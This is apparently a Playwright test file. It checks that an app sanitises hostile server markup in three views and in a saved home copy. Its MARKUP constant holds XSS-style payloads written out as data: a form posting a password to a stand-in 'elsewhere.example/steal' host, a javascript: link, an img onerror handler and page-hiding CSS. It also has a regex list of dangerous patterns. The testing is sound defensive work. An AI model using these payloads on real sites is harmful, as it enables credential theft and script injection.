import { afterAll, beforeAll, describe, expect, test } from 'vitest';
import type { Browser, Frame } from 'playwright-core';
import { fulfil, opened, reload, reply } from './home-helpers';
import { launch, openShell, type Shell } from './harness';

let browser: Browser;
beforeAll(async () => { browser = await launch(); });
afterAll(async () => { await browser?.close(); });

/**
 * A string, because it goes into the app's storage as it is.
 */
const user = JSON.stringify({ UNIQUEID: 'u1', ACCOUNT: 'buyer1', IDENTITYTYPE: '1' });

/** Hostile server markup, one of each kind, each part findable by its text. */
const MARKUP = [
  '<form action="https://elsewhere.example/steal" method="get"><input name="password" type="password" value="secret"><button>GoForm</button></form>',
  '<a href="https://elsewhere.example/p">elsewhere.example/p</a>',
  '<a href="javascript:top.pwned=1">ScriptLink</a>',
  '<style>body{display:none!important}</style><p style="position:fixed;inset:0;background:red">Styled</p>',
  '<a class="hp-tap" data-link="user" data-login="0" data-news="0">InjectedTap</a>',
  '<img src="x" onerror="top.pwned=2">',
].join('');

/**
 * `area` is the selector under which the markup is searched. `links` is the exact list of
 * addresses the browser must have been given at the end, in the order of the taps in `tapAll`.
 */
interface Place { shell: Shell; f: Frame; area: string; links: string[] }

/** The three places that show server markup, each with the markup from its service. */
const PLACES: [string, (markup: string) => Promise<Place>][] = [
  ['the lxhtime module', async (markup) => {
    const shell = await openShell(browser, {
      start: 'index.html', storage: { userData: user },
      beforeStart: async (c) => {
        // The module list is itself JSON text inside the reply, so it is stringified before it is
        // wrapped.
        await c.route('**/ServiceInterface/HPModuleConfigList?**', (r) =>
          fulfil(r, reply(JSON.stringify([{ ModuleOrder: 0, ModuleType: 'lxhtime', ModuleName: 'T', ModuleCode: 'evil' }]))));
        await c.route('**/ServiceInterface/HPModuleConfigContent?**', (r) =>
          fulfil(r, reply(JSON.stringify([{ ModularContent: markup }, { ModularContent: 'address' }]))));
      },
    });
    const f = await shell.win('root');
    // Waiting for `attached` rather than visible is deliberate: if the markup's style took effect
    // and hid the body, a wait for visibility would time out here and the clearer checks in
    // `tapAll` would not be reached.
    await f.waitForSelector('.hp-lxhtime .hp-body a', { state: 'attached', timeout: 20_000 });
    return { shell, f, area: '#modules', links: ['https://elsewhere.example/p'] };
  }],
  ['the contact page', async (markup) => {
    const shell = await openShell(browser, {
      start: 'user.html', storage: { language: 'cn' },
      beforeStart: async (c) => { await c.route('**/ServiceInterface/ContactContent?**', (r) => fulfil(r, [{ Content: markup }])); },
    });
    const f = await shell.win('root');
    await f.waitForSelector('#contact a', { state: 'attached', timeout: 20_000 });
    // The contact page makes each link an address of its visible text, opened in the browser.
    return { shell, f, area: '#contact', links: ['http://ScriptLink', 'http://InjectedTap', 'http://elsewhere.example/p'] };
  }],
  ['the venue map notice', async (markup) => {
    const shell = await openShell(browser, {
      start: 'map.html', storage: { novice12: '1', novice2: '1', language: 'cn' },
      beforeStart: async (c) => {
        await c.route('**/ServiceInterface/GetSessionMapInfo?**', (r) =>
          fulfil(r, reply({ IsShowMsg: '1', MapMessage: markup, P1DateStr: '', P2DateStr: '', P3DateStr: '' })));
      },
    });
    const f = await shell.win('root');
    await f.waitForSelector('#ticker-text a', { state: 'attached', timeout: 30_000 });
    return { shell, f, area: '#ticker .marquee-runner', links: ['https://elsewhere.example/p'] };
  }],
];

/** Tap every part of the markup as a person would (the element's own click), then check nothing happened. */
async function tapAll(p: Place, foreign: string[]): Promise<void> {
  const { shell, f, area } = p;
  // A global is lost when the frame loads a new document, so this also catches a reload that ends
  // at the same address, which comparing URLs would miss.
  await f.evaluate(() => { (window as any).marker = 'still here'; });
  const before = f.url();
  const stack = await shell.stack();
  // Comparing the elements' HTML with an empty list, rather than counting them, makes a failure
  // show what was left in.
  expect(await f.$$eval(`${area} form, ${area} input, ${area} button, ${area} style, ${area} [style], ${area} [onerror], ${area} [data-link]`,
    (els) => els.map((e) => e.outerHTML))).toEqual([]);
  for (const text of ['ScriptLink', 'Styled', 'InjectedTap', 'elsewhere.example/p']) {
    await f.evaluate(([a, t]) => {
      // The whole text must be equal, and the first match in document order wins, so an outer
      // element with the same text is taken before the one inside it. A part that vanished
      // altogether throws: its text has to survive even where its tag does not.
      const el = [...document.querySelectorAll(`${a} *`)].find((e) => e.textContent === t) as HTMLElement | undefined;
      if (!el) throw new Error(`no ${t}`);
      el.click();
    }, [area, text]);
    // A navigation or a submission the tap might start has no event of its own here and no timer of the
    // app's behind it: a short wait lets it show before the next tap.
    await f.waitForTimeout(200);
  }
  expect(f.url()).toBe(before);
  expect(await f.evaluate(() => (window as any).marker)).toBe('still here');
  expect(await shell.stack()).toEqual(stack);
  // The markup writes to `top`, which is the shell's page and not the app's frame, so the flag is
  // looked for there.
  expect(await shell.page.evaluate(() => (window as any).pwned)).toBeUndefined();
  expect(await f.evaluate(() => getComputedStyle(document.body).display)).not.toBe('none');
  // Exact equality covers both sides: the proper link did open, and no other tap opened anything.
  expect(await opened(shell)).toEqual(p.links);
  expect(foreign).toEqual([]);
}

describe('server markup in each place', () => {
  test.each(PLACES)('%s: nothing submits, runs or restyles, the window never navigates, the link opens in the browser', async (_n, open) => {
    const p = await open(MARKUP);
    // The listener below fills this array and `tapAll` reads it at the end. It is attached once
    // the place is open, so it covers requests made from then on, above all those caused by the
    // taps.
    const foreign: string[] = [];
    // Requests of the app's windows (the browser plugin's own tab is not the app).
    p.shell.page.on('request', (r) => { if (!/^http:\/\/(127\.0\.0\.1|localhost)[:/]/.test(r.url())) foreign.push(r.url()); });
    await tapAll(p, foreign);
    await p.shell.close();
  });

  test('the saved home copy: the same after a restart', async () => {
    const p = await PLACES[0][1](MARKUP + '<span>body</span>');
    const { shell } = p;
    // The copy is written some time after the module appears; reloading earlier could leave
    // nothing to restore.
    await p.f.waitForFunction(() => (localStorage.getItem('index-data') ?? '').includes('hp-lxhtime'));
    const saved = await p.f.evaluate(() => localStorage.getItem('index-data')!);
    expect(saved).not.toMatch(/<form|<input|<style|style=|data-link|onerror|javascript:/);
    // Restart with the module list failing: the saved copy stays on screen.
    await shell.context.unroute('**/ServiceInterface/HPModuleConfigList?**');
    await shell.context.route('**/ServiceInterface/HPModuleConfigList?**', (r) => fulfil(r, reply('', '0', 'x', 1)));
    await reload(p.f);
    const f = await shell.win('root');
    await f.waitForSelector('.hp-lxhtime .hp-body a', { state: 'attached' });
    const foreign: string[] = [];
    shell.page.on('request', (r) => { if (!/^http:\/\/(127\.0\.0\.1|localhost)[:/]/.test(r.url())) foreign.push(r.url()); });
    // The frame is replaced by the one found after the reload. Nothing was tapped before it, so
    // the links opened must still be exactly those of this one round.
    await tapAll({ ...p, f }, foreign);
    await shell.close();
  });
});
